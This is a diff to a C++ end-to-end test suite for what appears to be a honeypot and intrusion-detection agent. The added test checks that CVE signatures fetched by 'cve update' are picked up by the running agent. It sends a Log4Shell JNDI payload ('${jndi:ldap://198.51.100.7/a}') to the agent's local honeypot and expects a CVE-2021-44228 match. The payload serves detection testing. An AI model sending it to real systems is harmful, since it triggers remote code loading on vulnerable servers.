@@ -2,6 +2,8 @@
 // the agent in a network namespace of its own, attacked from a second namespace over a veth
 // pair, so that its nftables bans are real and the machine's own firewall is never touched.
 // Root only (skipped elsewhere); the simulator listens on the agent namespace's loopback.
+#include <thread>
+
 #include "e2e_fixture.h"
 
 namespace mirelock::testing {
@@ -250,6 +252,46 @@ TEST_F(AgentE2ETest, DroppedStreamReconnectsAndRefreshesOnce) {
   EXPECT_EQ(r.ExitStatus, 0) << r.Err;
   EXPECT_NE(r.Out.find("\n→ Shutting down gracefully...\n"), std::string::npos) << r.Out;
   EXPECT_FALSE(std::filesystem::exists(pidFile()));
+}
+
+// `cve update` is a process of its own: the running agent finds the file it stored and its
+// records carry the matches, without a restart.
+TEST_F(AgentE2ETest, SignaturesStoredByCveUpdateReachTheRunningAgentsRecords) {
+  ASSERT_NO_FATAL_FAILURE(enrol());
+  auto agent = startAgent();
+  ASSERT_FALSE(HasFailure()) << agent->out() << agent->err();
+
+  const auto update = run({"cve", "update"});
+  ASSERT_EQ(update.ExitStatus, 0) << update.Out << update.Err;
+  ASSERT_TRUE(std::filesystem::exists(configDir() / "cve_signatures.json"));
+
+  // Attacks from the agent's own loopback are recorded and never banned, so they can be
+  // repeated until the agent's next look at the file (every 10 s) has taken it.
+  const std::string payload = "GET /?q=${jndi:ldap://198.51.100.7/a} HTTP/1.1\r\nHost: x\r\n\r\n";
+  std::optional<Arrival> matched;
+  const auto deadline = std::chrono::steady_clock::now() + kAgentUp;
+  while (!matched && std::chrono::steady_clock::now() < deadline) {
+    const auto after = sim_->LastSeq();
+    ASSERT_TRUE(host().Run([&] { return exchange("127.0.0.1", 80, payload, 5s); }))
+        << "no connection to the honeypot";
+    auto a = sim_->WaitFor(
+        [](const Arrival& x) {
+          return x.Channel == "stream" && x.Type == "attack" &&
+                 x.JSON["data"].value("source_ip", "") == "127.0.0.1";
+        },
+        kEventTimeout, after);
+    ASSERT_TRUE(a) << agent->err();
+    if (a->JSON["data"]["cve_matches"].is_array() && !a->JSON["data"]["cve_matches"].empty()) {
+      matched = a;
+    } else {
+      std::this_thread::sleep_for(500ms);  // pacing only; the loop waits for the file's pickup
+    }
+  }
+  ASSERT_TRUE(matched) << agent->err();
+  const json& data = matched->JSON["data"];
+  ASSERT_EQ(data["cve_matches"].size(), 1u) << data.dump();
+  EXPECT_EQ(data["cve_matches"][0]["cve_id"], "CVE-2021-44228");
+  EXPECT_NE(data["exploits"].dump().find("Log4Shell"), std::string::npos) << data.dump();
 }
 
 TEST_F(AgentE2ETest, InitHandsOverToStart) {
